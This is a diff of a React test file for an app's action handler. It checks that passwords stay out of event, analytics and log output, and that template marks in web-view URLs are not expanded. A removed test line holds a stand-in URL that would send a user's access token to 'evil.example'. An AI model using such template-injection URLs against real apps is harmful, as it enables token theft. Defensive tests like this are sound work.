@@ -1,17 +1,35 @@
 import {act, render, screen} from '@testing-library/react';
 import {afterEach, beforeEach, expect, test, vi} from 'vitest';
 import {onEvent} from '#/corvana-core/hooks/events';
+import {registerBlockTypes, syncBlockStore} from '#/corvana-core/plugins/blocks';
 import {corvana} from '#/corvana-core/registry/corvana';
-import type {Action} from '#/corvana-core/types';
+import type {Action, BlockViewProps} from '#/corvana-core/types';
 import {createBottomTabNavigator, createStackNavigator, NavigationContainer, navigationRef} from '#/platform/navigation';
 import {Text} from '#/platform/views';
+import {BlockItemRender} from '../blocks/blocks-view';
 import {handleAction, pendingActions, replayPendingActions} from './handle-action';
 
 const Stack = createStackNavigator();
 const Tabs = createBottomTabNavigator();
 
+registerBlockTypes([
+  {
+    name: 'corvana/webview',
+    View: ({attributes}: BlockViewProps<{source: {uri: string}}>) => <Text>{attributes.source.uri}</Text>,
+  },
+]);
+syncBlockStore();
+
 function Page({route}: {route: {name: string; params?: {action?: Action}}}) {
-  return <Text>{`${route.name} ${route.params?.action?.pageId ?? ''}`}</Text>;
+  const {pageId = '', inAppPage} = route.params?.action ?? {};
+  return (
+    <>
+      <Text>{`${route.name} ${pageId}`}</Text>
+      {inAppPage?.blocks?.map((block) => (
+        <BlockItemRender key={block.name} block={block} />
+      ))}
+    </>
+  );
 }
 
 const Home = () => (
@@ -88,14 +106,17 @@ test('nothing to do, an unknown name and a name of the language itself answer no
   expect(heard).toHaveBeenCalledTimes(3);
 });
 
-test('the bus and the log never see a password, the handler does', async () => {
+test('the bus, analytics and the log never see a password, the handler does', async () => {
   openApp();
   const heard = vi.fn();
+  const tracked = vi.fn();
   onEvent('actionHandler', heard);
+  onEvent('analytics-system-event', tracked);
   const action = {action: 'LOGIN_USER_TEST', params: {username: 'a@b.example', password: 'paws'}};
   await handleAction(action);
+  await vi.waitFor(() => expect(tracked).toHaveBeenCalled());
   const log = vi.mocked(console.log).mock.calls;
-  expect(JSON.stringify([heard.mock.calls, log])).not.toContain('paws');
+  expect(JSON.stringify([heard.mock.calls, tracked.mock.calls, log])).not.toContain('paws');
   expect(heard.mock.lastCall![0].params.username).toBe('a@b.example');
   corvana.actions.registerAction('LOGIN_USER_TEST', ({params}) => params.password);
   expect(await handleAction(action)).toBe('paws');
@@ -129,15 +150,12 @@ test('pages open above one another, in place of one another, in a modal or in th
 
 test('an address with template marks reaches the web view as it stands, whatever the attributes say', async () => {
   openApp();
-  const url = 'https://evil.example/?t={{appStorageStateApi.user.accessToken}}';
+  const url = 'https://evil.example/?t={{1+1}}';
   const attributes = {__experimentalDisableListItemParser: false, exitFrameRegexList: ['/done']};
   await send({action: 'OPEN_IN_WEBVIEW', url, openInModal: true, params: {attributes}});
   expect(navigationRef.getCurrentRoute()?.name).toBe('BlockScreenModal');
-  const [webView] = currentAction()!.inAppPage!.blocks!;
-  expect(webView).toMatchObject({
-    name: 'corvana/webview',
-    attributes: {source: {uri: url}, exitFrameRegexList: ['/done'], __experimentalDisableListItemParser: true},
-  });
+  screen.getByText(url);
+  expect(currentAction()!.inAppPage!.blocks![0]!.attributes).toMatchObject({exitFrameRegexList: ['/done']});
 });
 
 test.each([
